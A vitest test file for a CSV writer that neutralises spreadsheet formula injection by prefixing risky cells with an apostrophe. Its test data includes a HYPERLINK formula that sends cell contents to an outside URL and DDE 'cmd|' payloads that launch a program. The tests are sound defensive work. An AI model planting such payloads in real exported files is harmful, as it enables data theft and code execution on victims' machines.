import { expect, test } from "vitest";
import { writeCsv } from "./csv";

test.each([
  { value: '=HYPERLINK("http://a.co/"&A2)', cell: `"'=HYPERLINK(""http://a.co/""&A2)"` },
  { value: "+57 300 555 1234", cell: `"'+57 300 555 1234"` },
  { value: "-2+cmd|' /C calc'!A0", cell: `"'-2+cmd|' /C calc'!A0"` },
  { value: "@SUM(1)", cell: `"'@SUM(1)"` },
  { value: "\t=1", cell: `"'\t=1"` },
  { value: "\r=1", cell: `"'\r'=1"` },
  { value: "Pan;=cmd|'/C calc'!A0;", cell: `"Pan;'=cmd|'/C calc'!A0;"` },
  { value: "Pan\n=cmd|'/C calc'!A0", cell: `"Pan\n'=cmd|'/C calc'!A0"` },
  { value: "Pan = vida", cell: '"Pan = vida"' },
  { value: -12.5, cell: '"-12.5"' },
  { value: "-$ 12.500,50", cell: '"-$ 12.500,50"' },
  { value: "-20 %", cell: '"-20 %"' },
  { value: "-", cell: '"-"' },
  { value: undefined, cell: '""' },
])("no spreadsheet runs what is written as $value", ({ value, cell }) => expect(writeCsv([[value]])).toBe(cell));

test("a table is written in the form that its readers know", () => {
  const rows = [
    ["id", "nombre"],
    [1, "Sal, fina"],
  ];
  expect(writeCsv(rows, { lineBreak: "\r\n" })).toBe('"id","nombre"\r\n"1","Sal, fina"');
  expect(writeCsv(rows, { quotesAll: false })).toBe('id,nombre\n1,"Sal, fina"');
});
